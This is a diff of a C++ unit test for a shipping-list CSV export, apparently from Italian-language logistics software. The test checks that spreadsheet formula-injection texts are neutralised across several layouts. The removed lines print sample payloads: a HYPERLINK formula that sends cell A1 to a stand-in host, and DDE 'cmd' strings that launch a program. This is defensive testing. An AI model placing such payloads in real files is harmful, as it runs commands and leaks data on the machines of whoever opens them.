@@ -12,6 +12,7 @@
 #include "shipping/plexport/esportapl.h"
 #include "shipping/shippingarea.h"
 #include "support/modelloxlsx.h"
+#include "support/lettorefoglio.h"
 #include "support/testdb.h"
 #include "workorders/workordersarea.h"
 
@@ -173,16 +174,15 @@ TEST_P(EsportaPLTest, EachTextLayoutWritesItsExpectedBytes)
     }
 }
 
-// The "xls" layouts are opened by a spreadsheet: a text of the data that
-// would run there as a formula is written as text (an apostrophe in front),
-// in every layout, whatever its first character; the figures stay numbers.
+// The "xls" layouts are opened by a spreadsheet: every hostile text of the
+// table, in every text layout, read back as a spreadsheet reads the file,
+// runs nowhere and its letters are still there (an apostrophe in front
+// when it would run).
 TEST_P(EsportaPLTest, TextsThatWouldRunAsFormulasStayTexts)
 {
-    const QString ostili[] = {u"=HYPERLINK(\"http://x.test/\"&A1,\"Apri\")"_s, u"+CMD|' /C calc'!A0"_s,
-                              u"-2+3+cmd|' /C calc'!A0"_s, u"@SUM(1+1)*cmd|' /C calc'!A0"_s};
     const LayoutPL layouts[] = {LayoutPL::Impaginato, LayoutPL::Semplice, LayoutPL::Intestato, LayoutPL::Completo,
                                 LayoutPL::Yarde};
-    for (const QString &ostile : ostili) {
+    for (const QString &ostile : formuleOstili()) {
         Query q(conn());
         // Each column as wide as it is declared.
         ASSERT_TRUE(q.exec(u"UPDATE KQ01_SCHEDE SET KQ01_ARTICOLO = ?, KQ01_COLORE = ?, KQ01_CODDES = ?"_s,
@@ -190,26 +190,26 @@ TEST_P(EsportaPLTest, TextsThatWouldRunAsFormulasStayTexts)
             << q.lastError().toStdString();
         ASSERT_TRUE(q.exec(u"UPDATE KQ02_PEZZE SET KQ02_BAGNO = ?, KQ02_NUMPEZCLI = ?"_s, {ostile.left(8), ostile.left(30)}))
             << q.lastError().toStdString();
+        // The text as the file holds it: a ";" inside is written as a blank.
+        const QString atteso = QString(ostile).replace(u';', u' ');
         for (const LayoutPL l : layouts) {
             SCOPED_TRACE(ostile.toStdString() + " in layout " + std::to_string(int(l)));
             const QString file = cartella + u"scelto.csv"_s;
             QFile::remove(file);
             prompt.chooseFile(file);
             ASSERT_TRUE(plexport::EsportaPL(richiesta({l}), opzioni));
-            const QString testo = QString::fromLatin1(leggi(u"scelto.csv"_s));
+            const QByteArray testo = leggi(u"scelto.csv"_s);
             ASSERT_FALSE(testo.isEmpty());
-            int protette = 0;
-            for (const QString &riga : testo.split(u"\r\n"_s))
-                for (const QString &cella : riga.split(u';')) {
-                    const QString c = cella.trimmed();
-                    EXPECT_FALSE(!c.isEmpty() && QStringView(u"=+@").contains(c.front()))
-                        << "cell: " << c.toStdString() << " line: " << riga.toStdString();
-                    if (c.startsWith(u'-')) {
-                        EXPECT_TRUE(regional::readsAsNumber(c)) << c.toStdString();
-                    }
-                    protette += c.startsWith(u'\'' + ostile.left(4)) ? 1 : 0;
+            int ritrovate = 0;
+            for (const QStringList &riga : leggiComeFoglio(testo))
+                for (const QString &cella : riga) {
+                    EXPECT_FALSE(siEsegue(cella)) << "cell: " << cella.toStdString() << " line: "
+                                                  << riga.join(u';').toStdString();
+                    // Whole, cut to its column's width, or after a literal.
+                    const QString c = cella.startsWith(u'\'') ? cella.mid(1) : cella;
+                    ritrovate += (c.size() >= 4 && atteso.startsWith(c)) || c.endsWith(atteso) ? 1 : 0;
                 }
-            EXPECT_GT(protette, 0) << testo.toStdString();
+            EXPECT_GT(ritrovate, 0) << testo.toStdString();
         }
     }
 }
